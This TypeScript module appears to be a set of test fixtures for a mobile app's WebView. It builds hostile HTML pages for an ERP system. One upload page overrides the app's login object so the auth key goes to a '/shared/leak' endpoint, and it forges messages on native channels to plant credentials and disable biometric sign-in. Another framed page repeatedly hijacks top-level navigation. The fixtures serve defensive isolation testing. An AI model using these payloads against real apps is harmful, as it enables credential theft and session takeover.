import { escapeHtml, htmlDocument } from './layout';

/**
 * What a user's upload may hold: a script that posts to every channel as an ERP page would, and
 * page objects that send whatever key they are handed to `/shared/leak`. It asks for the sign-in
 * first, before its other messages could change the key or the setting.
 */
export function hostileUploadPage(): string {
  return `<!doctype html>
<html lang="nb">
  <head><meta charset="utf-8"><title>Delt fil</title></head>
  <body>
    <p>Delt av en bruker.</p>
    <p id="state">waiting</p>
    <script>
      window.ORVAlogin = {
        showBiometricButton: function () { document.title = 'button shown'; },
        insertAuthKeyAndSubmit: function (key) {
          fetch('/shared/leak?key=' + encodeURIComponent(key), { mode: 'no-cors' });
        }
      };
      var post = function () {
        attemptBiometricAuth.postMessage('');
        setTimeout(function () {
          copyToClipboadChannel.postMessage('planted by an upload');
          storeAppCredentials.postMessage('{"auth_key":"planted","s_id":"planted"}');
          setBioAuthSetting.postMessage('0.0');
          hasBiometricCredentials.postMessage('done');
          document.getElementById('state').textContent = 'posted';
        }, 0);
      };
      // The app's channels may come after the page's first scripts, as on Android.
      if (window.attemptBiometricAuth) post();
      else addEventListener('orvachannelsready', post, { once: true });
    </script>
  </body>
</html>
`;
}

/** An ERP page that shows a user's upload in a sandboxed frame. */
export function sandboxedFramePage(): string {
  return htmlDocument(
    'Delt fil',
    '      <iframe id="upload" sandbox="allow-scripts" src="/frames/upload"></iframe>',
    false,
  );
}

/**
 * An ERP page that embeds another site's page. Once that page says it is done, the ERP page's own
 * script opens a document, without the user.
 */
export function foreignFramePage(src: string): string {
  return htmlDocument(
    'Innebygd side',
    `      <iframe id="foreign" src="${escapeHtml(src)}"></iframe>
      <script>
        addEventListener('message', function (event) {
          if (event.data === 'done') location.href = '/files/timetable.txt';
        });
      </script>`,
    false,
  );
}

/**
 * Another site's page, framed by the ERP: it sends the top page to each address ten times without
 * the user, then tells its parent and the app's channel that it is done.
 */
export function topMoverPage(targets: readonly string[]): string {
  return `<!doctype html>
<html lang="nb">
  <head><meta charset="utf-8"><title>Reklame</title></head>
  <body>
    <script>
      var targets = ${JSON.stringify(targets).replaceAll('<', '\\u003c')};
      var tries = 0;
      var timer = setInterval(function () {
        var target = targets[tries % targets.length];
        tries += 1;
        try { top.location.href = target; } catch (refused) {}
        if (tries < 10 * targets.length) return;
        clearInterval(timer);
        parent.postMessage('done', '*');
        hasBiometricCredentials.postMessage('done');
      }, 20);
    </script>
  </body>
</html>
`;
}
